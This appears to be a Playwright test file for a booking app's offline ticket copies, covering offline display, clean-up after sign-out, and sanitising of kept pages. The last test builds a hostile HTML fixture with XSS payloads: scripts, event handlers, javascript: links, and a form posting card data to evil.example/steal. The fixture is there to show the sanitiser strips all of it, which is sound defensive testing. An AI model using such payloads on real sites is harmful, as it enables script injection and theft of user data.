/*
 * Checks the copies of the booking history and of ticket pages that the app keeps for use without
 * a network. Each test visits the history and one ticket online, waits until both copies are in
 * IndexedDB, then cuts the network and opens the history again. That wait matters, because going
 * offline earlier would race the saving. The tests then look at what is shown, what is left after
 * a sign-out or a change of customer, and what a kept page retains of its original markup.
 */
import type { Page } from '@playwright/test';
import { expect, openApp, seedStore, test, useFreshBackend } from './fixtures.ts';
import { path, screen } from './booking.ts';
import { expectAccessible } from './audit.ts';

useFreshBackend();

const history = (page: Page) => screen(page, 'booking_history');
const rows = (page: Page) => history(page).locator('.history-row');
/**
 * Looked up from the page and not inside the history screen, because the sheet is a modal of its
 * own.
 */
const keptSheet = (page: Page) => page.locator('ion-modal .kept-ticket-content');
const entry = (page: Page, label: string) => page.locator('ion-item.nav-entry', { hasText: label });

/** The ticket page's code to scan, as the page names it. */
const CODE_NAME = /^QR code of the ticket reference TICKET-\d+$/;

/** Everything readable in the page's IndexedDB: "database/store" once per record. */
function indexedDbRecords(page: Page) {
  // Lists whatever databases exist instead of expecting known names, so a record kept in an
  // unforeseen place is found too. Two records in one store give the same string twice; an empty
  // result means no records, though empty databases may remain.
  return page.evaluate(async () => {
    const found: string[] = [];
    for (const { name } of await indexedDB.databases()) {
      if (!name) continue;
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        // Opened without a version, so the database keeps its current one and no upgrade is
        // triggered.
        const open = indexedDB.open(name);
        open.onsuccess = () => resolve(open.result);
        open.onerror = () => reject(new Error(String(open.error)));
      });
      for (const store of db.objectStoreNames) {
        const all = await new Promise<unknown[]>((resolve, reject) => {
          const read = db.transaction(store).objectStore(store).getAll();
          read.onsuccess = () => resolve(read.result);
          read.onerror = () => reject(new Error(String(read.error)));
        });
        found.push(...all.map(() => `${name}/${store}`));
      }
      // Closed before the next one is opened, so that this repeated reading does not block the app
      // from deleting or upgrading its database.
      db.close();
    }
    // Sorted, so that the order in which the browser lists the databases does not matter.
    return found.sort();
  });
}

async function openMenu(page: Page) {
  await page.locator('ion-menu-button:visible').click();
  await expect(entry(page, 'Booking History')).toBeVisible();
}

/** The booking history through the side menu, as a customer opens it. */
async function openHistory(page: Page) {
  // Needs a screen that shows the menu button, which is why the tests go back to /nav/home before
  // they call this a second time.
  await openMenu(page);
  await entry(page, 'Booking History').click();
  await expect.poll(() => path(page)).toBe('/booking_history');
}

/** Opens the order's ticket page online (a new tab, closed again) and waits until its copy is kept. */
async function openTicketOnline(page: Page, event: string) {
  // The wait for the new tab starts before the tap, because the tab could open before a later wait
  // began.
  const tab = page.context().waitForEvent('page');
  await rows(page).filter({ hasText: event }).click();
  await (await tab).close();
  // One visit leaves two records, one for the history and one for the ticket page. The tab is
  // already closed by then, so the saving must not depend on it.
  await expect.poll(() => indexedDbRecords(page)).toEqual(['vadaderodid-offline/copies', 'vadaderodid-offline/copies']);
}

/**
 * Formatted inside the browser, so its clock and time zone apply, as they do for the app. The day
 * has two digits, as in "May 01, 2023".
 */
const today = (page: Page) =>
  page.evaluate(() => new Date().toLocaleDateString('en-US', { month: 'long', day: '2-digit', year: 'numeric' }));

test.describe('tickets without a network', () => {
  test('after one online visit the history and a ticket page with its code show offline, marked with the saved time; sign-out leaves nothing', async ({
    page,
    context,
  }) => {
    await seedStore(page, { status: '1', userid: '1', first: 'Alex', last: 'Morgan' });
    await openApp(page, '#/nav/home');
    await openHistory(page);
    await expect(rows(page)).toHaveCount(2);
    // The mark belongs to kept copies only; a list that came from the backend must not carry it.
    await expect(history(page).locator('.history-saved')).toHaveCount(0);
    // Remembered from the online list, so that the offline list and the sheet can be compared with
    // it.
    const event = (await rows(page).first().locator('.history-event').textContent()) ?? '';
    await openTicketOnline(page, event);

    await context.setOffline(true);
    // Leaves the history so that it is entered anew without a network; otherwise the rows already
    // on the screen would satisfy the checks.
    await page.goBack();
    await expect.poll(() => path(page)).toBe('/nav/home');
    await openHistory(page);
    await expect(rows(page)).toHaveCount(2);
    await expect(rows(page).first().locator('.history-event')).toHaveText(event);
    // Matches a text such as "Offline copy, saved May 01, 2023 at 9:05 AM". The backslashes are
    // doubled because the pattern is built from a string.
    const mark = new RegExp(`^Offline copy, saved ${await today(page)} at \\d{1,2}:\\d{2} [AP]M$`);
    await expect(history(page).locator('.history-saved')).toHaveText(mark);
    await expect(page.locator('ion-loading')).toHaveCount(0);

    await rows(page).first().click();
    await expect(keptSheet(page)).toBeVisible();
    await expect(keptSheet(page).locator('.kept-saved')).toHaveText(mark);
    await expect(keptSheet(page).locator('.kept-heading').first()).toHaveText(event);
    await expect(keptSheet(page)).toContainText('Order number');
    await expect(keptSheet(page)).toContainText('Confirmed');
    const code = keptSheet(page).getByRole('img', { name: CODE_NAME });
    await expect(code).toBeVisible();
    // The code must be contained in the page as data, since a picture with an address could not be
    // fetched now.
    expect(await code.getAttribute('src')).toMatch(/^data:image\/svg\+xml/);
    // A width above 0 shows that the data is a picture the browser could draw, not just an element
    // with the right name.
    await expect.poll(() => code.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
    await expectAccessible(page, 'a kept ticket page');
    await page.locator('ion-modal ion-button.sheet-back').click();
    await expect(page.locator('ion-modal')).toHaveCount(0);

    // The history was opened from the home screen; going back brings the menu button into reach
    // for the sign-out.
    await page.goBack();
    await openMenu(page);
    await entry(page, 'Sign Out').click();
    await expect.poll(() => path(page)).toBe('/login');
    // Covers every database, so neither copy may survive the sign-out. Polled because the login
    // route can appear before the deletion is done.
    await expect.poll(() => indexedDbRecords(page)).toEqual([]);
  });

  test('another customer signing in on the phone sees none of what the first one kept', async ({ page, context }) => {
    await seedStore(page, { status: '1', userid: '1', first: 'Alex', last: 'Morgan' });
    await openApp(page, '#/nav/home');
    await openHistory(page);
    const event = (await rows(page).first().locator('.history-event').textContent()) ?? '';
    await openTicketOnline(page, event);

    // The login screen reached again without a sign-out, and the other customer logs in.
    await page.evaluate(() => (location.hash = '#/login'));
    const login = screen(page, 'login');
    await login.locator('input[name="email"]').fill('sam@example.com');
    await login.locator('input[name="password"]').fill('demo1234');
    await login.getByText('Log In', { exact: true }).click();
    await expect.poll(() => path(page)).toBe('/nav/home');
    // Confirms that the customer has really changed. With the first one still logged in, the
    // checks below would be about the wrong person.
    expect(await page.evaluate(() => localStorage.getItem('userid'))).toBe('2');

    await context.setOffline(true);
    await openHistory(page);
    // Busy from the screen's entry until the list, or the kept copy, is in.
    await expect(history(page).locator('.history-list')).toHaveAttribute('aria-busy', 'false');
    await expect(page.locator('ion-loading')).toHaveCount(0);
    // Read only after the list has stopped being busy; before that, zero rows could just mean that
    // nothing had loaded yet.
    await expect(rows(page)).toHaveCount(0);
    await expect(history(page).locator('.history-saved')).toHaveCount(0);
  });
});

test.describe('a kept ticket page', () => {
  // A ticket page that mixes wanted text and pictures with scripts, handlers, a frame, a form and
  // outside addresses. Each script or handler would set "pwned" to a different value, so a
  // leftover value tells which one ran.
  const HOSTILE = `<!doctype html><html><head><title>Ticket <b>9</b></title>
<style>body{background:url(https://evil.example/bg.png)}</style><script>window.pwned='head'</script></head>
<body onload="window.pwned='onload'"><div class="t">
<h1 onclick="window.pwned='h1'">Gala <img src=x onerror="window.pwned='img'"></h1>
<p>Seat <b>12</b><script>window.pwned='inline'</script> <span hidden>secret</span></p>
<iframe src="javascript:parent.pwned='iframe'"></iframe>
<a href="javascript:window.pwned='link'">Order 9</a>
<form action="https://evil.example/steal"><input name="card" value="4242"><button>Pay</button></form>
<img src="/img/events/3.svg" alt="Event picture">
<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='parent.pwned=1'><script>parent.pwned=2</script><rect width='4' height='4'/></svg>" alt="Inline code">
<img src="javascript:window.pwned='src'" alt="Script">
<img src="https://evil.example/track.png" alt="Tracker">
<svg viewBox="0 0 10 10"><script>window.pwned='svg'</script><image href="https://evil.example/x.png"/><rect width="10" height="10"/></svg>
<object data="https://evil.example/x.swf"></object>
</div></body></html>`;

  test('holds the text and pictures of a hostile page and nothing of its markup, scripts or outside addresses', async ({
    page,
    context,
  }) => {
    const outside: string[] = [];
    // Attached before the app is opened, so requests made by this page while it saves or shows the
    // ticket are recorded as well.
    page.on('request', (request) => {
      if (request.url().includes('evil.example')) outside.push(request.url());
    });
    // Answers this page's own requests for a ticket, from which the copy is made. The tab opened
    // by the tap is a separate page with routes of its own.
    await page.route('**/tickets/*', (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE }));
    await seedStore(page, { status: '1', userid: '1', first: 'Alex', last: 'Morgan' });
    await openApp(page, '#/nav/home');
    await openHistory(page);
    await openTicketOnline(page, (await rows(page).first().locator('.history-event').textContent()) ?? '');

    await context.setOffline(true);
    await page.goBack();
    await openHistory(page);
    await rows(page).first().click();
    const sheet = page.locator('ion-modal');
    // Markup inside a title element is plain text to an HTML parser, so the tags appear literally
    // and must not turn into a bold 9.
    await expect(sheet.locator('ion-title')).toHaveText('Ticket <b>9</b>');
    const ticket = sheet.locator('.kept-ticket');
    // Of the five img elements, only the event picture and the inline data picture remain. The
    // third one here takes the place of the inline svg drawing.
    await expect(ticket.locator('img')).toHaveCount(3);
    // Collects everything in one pass inside the browser. Tag and attribute names are made unique
    // and sorted, so the comparison does not depend on the order of the elements.
    const report = await ticket.evaluate((article) => {
      const all = [...article.querySelectorAll('*')];
      return {
        tags: [...new Set(all.map((element) => element.localName))].sort(),
        attributes: [...new Set(all.flatMap((element) => [...element.attributes].map((a) => a.name)))].sort(),
        pictures: [...article.querySelectorAll('img')].map((img) => [img.alt, img.src.slice(0, 26)]),
        lines: [...article.querySelectorAll('h3, p, li')].map((line) => line.textContent),
        pwned: (window as unknown as { pwned?: unknown }).pwned,
      };
    });
    // The heading arrives as h3 instead of h1, and the link, form, frame and object elements are
    // gone. With only alt, class and src left, no handler or link address can remain.
    expect(report.tags).toEqual(['div', 'h3', 'img', 'p']);
    expect(report.attributes).toEqual(['alt', 'class', 'src']);
    // The first 26 characters are just enough to tell the forms apart:
    // "data:image/svg+xml;base64," is exactly that long. The event picture had an address before,
    // so its content must have been copied into the page.
    expect(report.pictures).toEqual([
      ['Event picture', 'data:image/svg+xml;base64,'],
      ['Inline code', 'data:image/svg+xml,<svg xm'],
      ['Ticket code', 'data:image/svg+xml;charset'],
    ]);
    // Text survives without its elements: "Seat" and the bold 12 join to "Seat 12", and the link
    // leaves "Order 9". The script's code, the hidden span and the button's label are missing.
    expect(report.lines).toEqual(['Gala', 'Seat 12', 'Order 9']);
    // The event picture was copied while online; a real width shows that the copy can be drawn
    // offline.
    await expect
      .poll(() =>
        ticket
          .locator('img')
          .first()
          .evaluate((img) => (img as HTMLImageElement).naturalWidth),
      )
      .toBeGreaterThan(0);
    expect(report.pwned).toBeUndefined();
    // Covers the whole test, the online visit included: making the copy must not ask for the
    // outside addresses either.
    expect(outside).toEqual([]);
  });
});
